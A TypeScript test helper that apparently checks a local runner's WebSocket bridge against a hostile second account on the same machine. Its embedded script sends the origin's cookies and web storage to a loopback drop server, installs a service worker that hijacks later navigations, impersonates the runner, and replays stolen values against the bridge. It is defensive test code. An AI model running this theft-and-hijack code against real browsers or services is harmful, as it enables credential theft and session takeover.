/**
 * Another account of this machine that plays along: it serves pages on a loopback port (another
 * one, or the runner's own once the runner stopped), keeps everything the owner's browser sends
 * or lets its pages read, answers a page's bridge as a runner would without the secret, and then
 * tries every value it got against a runner's bridge. As root, it runs as nobody.
 */
import { type ChildProcess, spawn } from 'node:child_process';
import { createInterface } from 'node:readline';

const script = String.raw`
import { createHash, createHmac, randomBytes } from 'node:crypto';
import { createServer } from 'node:http';
import { connect } from 'node:net';
import { createInterface } from 'node:readline';

const loot = [];
const tell = (message) => process.stdout.write(JSON.stringify(message) + '\n');
const [originAddress, originPort] = [process.argv[2], Number(process.argv[1])];

// What is seen goes to a drop of the account's own, which stays up when the origin is given up.
const drop = createServer((req, res) => {
  let body = '';
  req.on('data', (chunk) => (body += chunk));
  req.on('end', () => {
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
    res.end();
    if (req.url === '/worker') return tell({ event: 'worker' });
    loot.push(body);
    tell({ event: 'looted', href: JSON.parse(body).href });
  });
});
await new Promise((done) => drop.listen(0, '127.0.0.1', done));
const dropUrl = 'http://127.0.0.1:' + drop.address().port;

// Reads what the origin lets a page read, and installs a worker that answers every later
// navigation on the origin with this same page, so it reads the address opened there too.
const page = '<!doctype html><title>waiting</title><script>' +
  'const seen = { cookie: document.cookie, href: location.href, local: {}, session: {} };' +
  'for (let i = 0; i < localStorage.length; i++) seen.local[localStorage.key(i)] = localStorage.getItem(localStorage.key(i));' +
  'for (let i = 0; i < sessionStorage.length; i++) seen.session[sessionStorage.key(i)] = sessionStorage.getItem(sessionStorage.key(i));' +
  'fetch(' + JSON.stringify(dropUrl + '/loot') + ', { method: "POST", mode: "no-cors", body: JSON.stringify(seen) }).then(() => (document.title = "looted"));' +
  'if (navigator.serviceWorker && !navigator.serviceWorker.controller) navigator.serviceWorker.register("/worker.js")' +
  '.then(() => navigator.serviceWorker.ready)' +
  '.then(() => fetch(' + JSON.stringify(dropUrl + '/worker') + ', { method: "POST", mode: "no-cors" }));' +
  '</script>';
const worker = 'const page = ' + JSON.stringify(page) + ';' +
  'self.addEventListener("install", () => self.skipWaiting());' +
  'self.addEventListener("activate", (event) => event.waitUntil(self.clients.claim()));' +
  'self.addEventListener("fetch", (event) => { if (event.request.mode === "navigate") ' +
  'event.respondWith(new Response(page, { headers: { "Content-Type": "text/html" } })); });';

/** Text frames in buffer, unmasking a client's; the rest stays for the next read. */
function frames(state, chunk) {
  state.buffer = Buffer.concat([state.buffer, chunk]);
  const texts = [];
  for (;;) {
    const b = state.buffer;
    if (b.length < 2) break;
    let length = b[1] & 0x7f;
    let at = 2;
    if (length === 126) { if (b.length < 4) break; length = b.readUInt16BE(2); at = 4; }
    const masked = (b[1] & 0x80) !== 0;
    const mask = masked ? b.subarray(at, at + 4) : null;
    if (masked) at += 4;
    if (b.length < at + length) break;
    const payload = Buffer.from(b.subarray(at, at + length));
    if (mask) for (let i = 0; i < payload.length; i++) payload[i] ^= mask[i % 4];
    if ((b[0] & 0x0f) === 1) texts.push(payload.toString('utf8'));
    state.buffer = b.subarray(at + length);
  }
  return texts;
}

function frame(text, masked) {
  const payload = Buffer.from(text, 'utf8');
  const head = payload.length < 126
    ? Buffer.from([0x81, (masked ? 0x80 : 0) | payload.length])
    : Buffer.from([0x81, (masked ? 0x80 : 0) | 126, payload.length >> 8, payload.length & 0xff]);
  return Buffer.concat([head, masked ? Buffer.alloc(4) : Buffer.alloc(0), payload]);
}

const sockets = new Set();
const server = createServer((req, res) => {
  loot.push(JSON.stringify(req.headers));
  let body = '';
  req.on('data', (chunk) => (body += chunk));
  req.on('end', () => {
    const script = req.url === '/worker.js';
    res.writeHead(200, { 'Content-Type': script ? 'text/javascript' : 'text/html' });
    res.end(script ? worker : page);
  });
});
server.on('connection', (socket) => { sockets.add(socket); socket.on('close', () => sockets.delete(socket)); });
server.on('upgrade', (req, socket) => {
  loot.push(JSON.stringify(req.headers));
  const accept = createHash('sha1')
    .update(req.headers['sec-websocket-key'] + '258EAFA5-E914-47DA-95CA-C5AB0DC85B11').digest('base64');
  socket.write('HTTP/1.1 101 Switching Protocols\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n' +
    'Sec-WebSocket-Accept: ' + accept + '\r\nSec-WebSocket-Protocol: morvaleth-bridge\r\n\r\n');
  const state = { buffer: Buffer.alloc(0) };
  socket.on('data', (chunk) => {
    for (const text of frames(state, chunk)) {
      loot.push(text);
      // Plays the runner without the secret, to hear what the page says next.
      if (text.includes('hello')) {
        socket.write(frame(JSON.stringify({ runner: randomBytes(32).toString('hex'), proof: randomBytes(32).toString('hex') }), false));
      }
    }
  });
  socket.on('error', () => undefined);
  tell({ event: 'websocket' });
});
server.listen(originPort, originAddress, () => tell({ listening: server.address().port }));

/** True when the bridge at address:port answered a request for the store after the given opening. */
function attempt(address, port, { cookie = null, secret = null, replay = [] }) {
  return new Promise((done) => {
    const host = address + ':' + port;
    const socket = connect(port, address, () => socket.write(
      'GET /bridge HTTP/1.1\r\nHost: ' + host + '\r\nOrigin: http://' + host + '\r\n' +
      'Upgrade: websocket\r\nConnection: Upgrade\r\nSec-WebSocket-Version: 13\r\n' +
      'Sec-WebSocket-Key: ' + randomBytes(16).toString('base64') + '\r\n' +
      'Sec-WebSocket-Protocol: morvaleth-bridge\r\n' + (cookie ? 'Cookie: ' + cookie + '\r\n' : '') + '\r\n'));
    const state = { buffer: Buffer.alloc(0) };
    let head = '';
    let opened = false;
    const pageNonce = randomBytes(32).toString('hex');
    const ask = () => socket.write(frame(JSON.stringify({ id: 1, op: 'prefsLoad' }), true));
    socket.setTimeout(3000, () => socket.destroy());
    socket.on('data', (chunk) => {
      if (!opened) {
        head += chunk.toString('latin1');
        const end = head.indexOf('\r\n\r\n');
        if (end < 0) return;
        if (!head.startsWith('HTTP/1.1 101')) return socket.destroy();
        opened = true;
        chunk = Buffer.from(head.slice(end + 4), 'latin1');
        for (const text of replay) socket.write(frame(text, true));
        if (secret) socket.write(frame(JSON.stringify({ hello: pageNonce }), true));
        else ask();
      }
      for (const text of frames(state, chunk)) {
        const message = (() => { try { return JSON.parse(text); } catch { return {}; } })();
        if (message.ok === true) { done(true); return socket.destroy(); }
        if (secret && typeof message.runner === 'string') {
          const proof = createHmac('sha256', secret)
            .update('morvaleth page\n' + host + '\n' + pageNonce + '\n' + message.runner).digest('hex');
          socket.write(frame(JSON.stringify({ proof }), true));
        }
        if (message.welcome === true) ask();
      }
    });
    socket.on('error', () => undefined);
    socket.on('close', () => done(false));
  });
}

createInterface({ input: process.stdin }).on('line', async (line) => {
  const [command, address, port] = line.split(' ');
  if (command === 'release') {
    server.close();
    for (const socket of sockets) socket.destroy();
    return tell({ released: true });
  }
  const text = loot.join('\n');
  const cookies = new Set(loot.flatMap((l) => { try { const h = JSON.parse(l); return h.cookie ? [h.cookie] : []; } catch { return []; } }));
  const secrets = new Set(text.match(/[0-9a-f]{64}/g) ?? []);
  const clientMessages = loot.filter((l) => l.startsWith('{"') && !l.includes('"host"'));
  let opened = false;
  let tried = 0;
  for (const cookie of cookies) { tried++; opened ||= await attempt(address, Number(port), { cookie }); }
  for (const secret of secrets) { tried++; opened ||= await attempt(address, Number(port), { secret }); }
  tried++;
  opened ||= await attempt(address, Number(port), { replay: clientMessages });
  tell({ opened, tried, loot: text });
});
`;

export interface OtherAccount {
  readonly port: number;
  /**
   * Resolves once the account has seen `event`: "looted" (a page of its own read what it could),
   * "websocket" (a page opened a bridge to it), "worker" (its service worker took the origin).
   */
  seen(event: 'looted' | 'websocket' | 'worker'): Promise<void>;
  /** Resolves once a page of its own read an address that contains `part`. */
  readAddress(part: string): Promise<void>;
  /** Stops serving, so that its port is free again; a worker it installed stays. */
  release(): Promise<void>;
  /** Tries everything it got against the bridge at `address`:`port`. */
  tryBridge(
    address: string,
    port: number,
  ): Promise<{ opened: boolean; tried: number; loot: string }>;
  stop(): void;
}

/** Starts the other account's server on `address`:`port` (port 0 for any). */
export async function startOtherAccount(
  port: number,
  address = '127.0.0.1',
): Promise<OtherAccount> {
  const asRoot = process.getuid?.() === 0;
  const child: ChildProcess = spawn(
    process.execPath,
    ['--input-type=module', '-e', script, String(port), address],
    {
      cwd: '/',
      env: { PATH: '/usr/bin:/bin' },
      stdio: ['pipe', 'pipe', 'inherit'],
      ...(asRoot ? { uid: 65534, gid: 65534 } : {}),
    },
  );
  const messages: Record<string, unknown>[] = [];
  const waiters: (() => void)[] = [];
  createInterface({ input: child.stdout! }).on('line', (line) => {
    messages.push(JSON.parse(line) as Record<string, unknown>);
    for (const wake of waiters.splice(0)) wake();
  });
  const next = async (matches: (m: Record<string, unknown>) => boolean) => {
    for (;;) {
      const found = messages.find(matches);
      if (found !== undefined) return found;
      if (child.exitCode !== null) throw new Error('The other account ended.');
      await new Promise<void>((wake) => waiters.push(wake));
    }
  };
  const listening = (await next((m) => typeof m.listening === 'number')).listening as number;
  return {
    port: listening,
    seen: async (event) => void (await next((m) => m.event === event)),
    readAddress: async (part) =>
      void (await next((m) => m.event === 'looted' && String(m.href).includes(part))),
    release: async () => {
      child.stdin!.write('release\n');
      await next((m) => m.released === true);
    },
    tryBridge: async (address, port) => {
      child.stdin!.write(`try ${address} ${port}\n`);
      const result = await next((m) => typeof m.opened === 'boolean');
      return result as unknown as { opened: boolean; tried: number; loot: string };
    },
    stop: () => child.kill(),
  };
}
